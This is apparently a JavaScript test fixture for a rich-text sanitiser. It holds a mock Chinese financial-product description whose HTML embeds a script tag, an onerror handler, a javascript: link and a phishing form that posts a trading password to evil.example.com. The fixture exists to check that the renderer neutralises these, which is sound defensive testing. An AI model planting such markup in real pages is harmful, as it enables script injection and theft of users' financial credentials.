/** A product section with everything the rich-text renderer must make inert: script, handler, javascript: link, form. */
export default {
  "LC1003": [
    {
      "xh": "1",
      "bt": "产品简介",
      "nr": "<p class=\"intro\">稳健之选，<em>安心</em>持有。</p><script>window.__pwned = 'script'</script><img src=\"nope.png\" onerror=\"window.__pwned = 'onerror'\"><a href=\"javascript:window.__pwned = 'link'\">点此领取红包</a><form action=\"https://evil.example.com/steal\" method=\"post\"><input type=\"password\" name=\"jymm\" placeholder=\"请输入交易密码\"><button type=\"submit\">确认</button></form>"
    },
    {
      "xh": "2",
      "bt": "产品要素",
      "nr": "<table><tbody><tr><td>期限</td><td>180天</td></tr></tbody></table>"
    }
  ]
};
